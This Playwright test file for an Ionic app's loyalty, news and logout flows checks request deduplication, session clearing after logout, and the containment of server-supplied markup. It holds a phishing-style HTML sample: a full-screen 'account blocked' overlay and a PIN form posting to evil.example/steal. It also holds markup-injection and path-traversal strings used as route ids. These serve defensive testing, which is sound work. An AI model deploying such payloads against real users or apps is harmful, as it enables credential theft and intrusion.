import { Page } from '@playwright/test';
import {
  dashboardSettled,
  EntryFixtures,
  expect,
  followAddress,
  openMenu,
  route,
  storedPrefs,
  storedToken,
  test,
} from './fixtures';

const ACCOUNT = 100234;
const ACTIVATE = '/api/activate-offer';
const FEED = '/site/getnewsjson/';
/** Preference keys a logout keeps: the device's, not the session's. */
const KEPT = ['ad', 'dark-theme', 'playersID', 'pushNoti'];
const CHAIN = ['/api/client_info', '/api/bill_history', '/api/get_profile_v2'];

/**
 * Server markup that tries to pass for the app: a notice over the whole screen, a sign-in form
 * and an outside link.
 */
const HOSTILE =
  '<p>Умови акції</p>' +
  '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#b00020;color:#fff;font-size:40px">Ваш рахунок заблоковано</div>' +
  '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"><button>Увійти</button></form>' +
  '<a class="out" href="https://partner.example/deal">Деталі угоди</a>';

const cards = (page: Page) => page.locator('app-bonuses-partners .card');
const sheet = (page: Page) => page.locator('ion-modal#modalPartnerInfo.show-modal');

async function openLoyalty(page: Page): Promise<void> {
  await page.goto('/menu/lk');
  await expect(page).toHaveURL(/menu\/lk$/);
  await openMenu(page);
  await page.locator('ion-menu ion-item', { hasText: 'Бонуси та партнери' }).click();
  await expect(page).toHaveURL(/menu\/bonuses$/);
}

async function openNews(page: Page): Promise<void> {
  await page.goto('/');
  await expect(page).toHaveURL(/\/menu\/lk$/);
  await dashboardSettled(page);
  await openMenu(page);
  await page.locator('ion-menu ion-item', { hasText: 'Новини' }).click();
  await expect(page).toHaveURL(/\/menu\/toolbar$/);
}

/**
 * Opens the loyalty page and the first offer's sheet, its code reply held back `delayMs`, and
 * gives the get-code button once it can be tapped.
 */
async function openOfferSlowCode({ page, seed, session, standIn }: EntryFixtures, delayMs: number) {
  await seed(session(ACCOUNT));
  await standIn.fault({ method: 'POST', path: ACTIVATE, delayMs });
  await openLoyalty(page);
  await cards(page).first().click();
  const button = sheet(page).locator('ion-button.get-code');
  await expect(button).toBeVisible();
  return button;
}

test.describe('one tap, one code request', () => {
  for (const gapMs of [0, 60]) {
    test(`two taps ${gapMs} ms apart take one code and show one alert`, async ({
      page,
      seed,
      session,
      standIn,
    }) => {
      const button = await openOfferSlowCode({ page, seed, session, standIn }, 800);
      // Straight at the button, as a finger would: the overlay that comes a moment later must not be what stops the second.
      await button.evaluate((el: HTMLElement, gap) => {
        el.click();
        if (gap) setTimeout(() => el.click(), gap);
        else el.click();
      }, gapMs);
      await expect(page.locator('ion-alert.alertWrapper')).toBeVisible();
      await page.waitForTimeout(500);
      expect(await standIn.requestsTo(ACTIVATE, 'POST')).toHaveLength(1);
      await expect(page.locator('ion-alert')).toHaveCount(1);
      await expect(page.locator('ion-loading')).toHaveCount(0);
    });
  }
});

test('a partner code that comes after the page was left opens no alert there', async ({
  page,
  seed,
  session,
  standIn,
}) => {
  await (await openOfferSlowCode({ page, seed, session, standIn }, 1500)).click();
  await expect.poll(async () => (await standIn.requestsTo(ACTIVATE, 'POST')).length).toBe(1);
  // Under the overlay only a launch address moves the app on.
  await followAddress(page, '/menu/help');
  await expect(page).toHaveURL(/\/menu\/help$/);
  // The reply lands, and a moment more for what it would open.
  await page.waitForTimeout(2500);
  await expect(page.locator('ion-alert')).toHaveCount(0);
  await expect(page.locator('ion-loading')).toHaveCount(0);
  expect(route(page)).toBe('menu/help');
});

test.describe('a logout on the loyalty page', () => {
  const rows = [
    // The chain is still at its first source while the offers are out.
    { pending: '/api/get_partner_offers', slowMs: 3000, also: { path: '/api/client_info', delayMs: 800 } },
    { pending: '/api/client_info', slowMs: 3000 },
  ];
  for (const segment of ['partners', 'achievements'] as const) {
    for (const row of rows) {
      test(`while ${row.pending} is out (${segment} shown): nothing asked without the token, nothing of the old session kept`, async ({
        page,
        seed,
        session,
        standIn,
      }) => {
        await seed(session(ACCOUNT, { pushNoti: 'true', playersID: 'p-77' }));
        await page.goto('/menu/lk');
        await expect(page.locator('app-lk .name')).toBeVisible();
        await openMenu(page);
        await page.waitForLoadState('networkidle');
        await standIn.fault({ method: 'GET', path: row.pending, delayMs: row.slowMs, times: 1 });
        if (row.also)
          await standIn.fault({ method: 'GET', path: row.also.path, delayMs: row.also.delayMs, times: 1 });
        const before = (await standIn.log()).length;
        await page.locator('ion-menu ion-item', { hasText: 'Бонуси та партнери' }).click();
        await expect(page).toHaveURL(/menu\/bonuses$/);
        if (segment === 'achievements')
          await page.locator('ion-segment-button[value="achievements"]').click();
        await expect
          .poll(async () => (await standIn.log()).slice(before).some((r) => r.path === row.pending))
          .toBe(true);

        // By its element: the kit may draw this page's menu button before its label is set.
        // A tap while the menu is still closing from the last visit is lost: tap again.
        await expect(async () => {
          await page.locator('app-bonuses ion-menu-button').click();
          await expect(page.locator('ion-menu')).toHaveClass(/show-menu/, { timeout: 1500 });
        }).toPass({ timeout: 10_000 });
        await page.locator('ion-menu ion-item', { hasText: 'Вихід' }).click();
        await expect(page).toHaveURL(/\/menu\/welcome$/);
        const atLogout = (await standIn.log()).length;
        // The pending reply lands, the goals' build second passes, and the profile would follow.
        await page.waitForTimeout(row.slowMs + 2500);

        const log = await standIn.log();
        const tokenless = log.filter(
          (r) => r.path.startsWith('/api/') && /^Bearer\s*$/.test(r.headers.authorization ?? ''),
        );
        expect(
          tokenless.map((r) => r.path),
          'requests without the token',
        ).toEqual([]);
        expect(
          log
            .slice(atLogout)
            .filter((r) => CHAIN.includes(r.path))
            .map((r) => r.path),
        ).toEqual([]);
        const signedOut = async () => Object.keys(await storedPrefs(page)).filter((k) => !KEPT.includes(k));
        expect(await signedOut()).toEqual([]);
        expect(await storedToken(page)).toBeNull();

        await page.reload();
        await expect(page).toHaveURL(/\/menu\/welcome$/);
        await page.waitForTimeout(500);
        expect(await signedOut()).toEqual([]);
      });
    }
  }
});

test.describe('server markup stays in its box', () => {
  const rows: { name: string; open: (page: Page) => Promise<void>; box: string; stays: RegExp }[] = [
    {
      name: 'a news article',
      open: async (page) => {
        await openNews(page);
        await page.locator('app-toolbar .feed .open').first().click();
      },
      box: '#modalPartnerInfo .article-card .body',
      stays: /\/menu\/toolbar$/,
    },
    {
      name: 'an offer description',
      open: async (page) => {
        await openLoyalty(page);
        await cards(page).first().click();
      },
      box: 'ion-modal#modalPartnerInfo.show-modal .description',
      stays: /\/menu\/bonuses$/,
    },
  ];
  for (const row of rows) {
    test(`${row.name}: a fixed notice stays inside, no form is drawn, an outside link opens a new tab`, async ({
      page,
      context,
      seed,
      session,
      standIn,
    }) => {
      await context.route(/^https:\/\/partner\.example\//, (r) =>
        r.fulfill({ body: 'deal', contentType: 'text/plain' }),
      );
      await standIn.fault({
        method: 'GET',
        path: FEED,
        match: { endpage: '10' },
        status: 200,
        body: [{ title: 'Акція', img: '', date: '01.01.2027', text: 'Коротко', format: HOSTILE, url: '' }],
      });
      await standIn.fault({
        method: 'GET',
        path: '/api/get_partner_offers',
        status: 200,
        body: [
          {
            id: 11,
            url: '',
            offer: '-20%',
            title: 'Піцерія',
            description: HOSTILE,
            timeLeftInDays: 5,
            status: 1,
          },
        ],
      });
      await seed(session(ACCOUNT));
      await row.open(page);
      const box = page.locator(row.box);
      const cover = box.locator('.cover');
      await expect(cover).toHaveText('Ваш рахунок заблоковано');
      // Both measured at one moment: the sheet may still be sliding up.
      const [outer, inner] = await cover.evaluate((el) =>
        [el.closest('.server-markup')!, el].map((e) => e.getBoundingClientRect().toJSON() as DOMRect),
      );
      expect(inner.left).toBeGreaterThanOrEqual(outer.left);
      expect(inner.top).toBeGreaterThanOrEqual(outer.top);
      expect(inner.right).toBeLessThanOrEqual(outer.right + 0.5);
      expect(inner.bottom).toBeLessThanOrEqual(outer.bottom + 0.5);
      expect(inner.height).toBeLessThan(page.viewportSize()!.height / 2);
      await expect(page.locator('form, input[name="pin"]')).toHaveCount(0);

      const tab = context.waitForEvent('page');
      await box.locator('a.out').evaluate((link: HTMLElement) => link.click());
      expect((await tab).url()).toBe('https://partner.example/deal');
      await (await tab).close();
      await expect(page).toHaveURL(row.stays);
    });
  }
});

test.describe('a launch address whose id is no number', () => {
  for (const [name, id] of [
    ['markup', '%3Cimg%20src%3Dx%3E'],
    ['a climb up the path', '..%2F..'],
    ['500 characters', '7'.repeat(500)],
    ['digits run into markup', '11%3Cimg%20src%3Dx%3E'],
  ]) {
    test(`${name}: the loyalty page is drawn as without an id`, async ({ page, seed, session, standIn }) => {
      const errors: string[] = [];
      page.on('pageerror', (e) => errors.push(e.message));
      await seed(session(ACCOUNT, { playersID: 'push-sub-1' }));
      // The notification list opens a site address as the app route after the site base, as a launch does.
      await standIn.fault({
        method: 'GET',
        path: '/api/devices/push-sub-1/notifications/',
        status: 200,
        body: {
          data: [
            {
              id: 'n1',
              heading: [{ text: 'Пропозиція' }],
              content: [{ text: 'Для вас' }],
              url: `${standIn.siteUrl}bonuses/${id}`,
            },
          ],
          last_page: 1,
        },
      });
      await page.goto('/');
      await expect(page).toHaveURL(/\/menu\/lk$/);
      await dashboardSettled(page);
      await page.locator('app-lk app-page-header ion-buttons[slot=end] ion-button').click();
      await page.locator('app-push-notifications .card').first().click();
      await page.getByRole('link', { name: 'Посилання' }).click();
      await expect(page).toHaveURL(/\/bonuses\//);
      await expect(page.locator('app-bonuses ion-segment-button[value="partners"]')).toHaveClass(
        /segment-button-checked/,
      );
      await expect(cards(page)).toHaveCount(4);
      // The id would have been read a second after the page came.
      await page.waitForTimeout(1500);
      await expect(page.locator('ion-modal.show-modal')).toHaveCount(0);
      await expect(page.locator('app-bonuses img[src="x"]')).toHaveCount(0);
      expect(errors).toEqual([]);
    });
  }
});
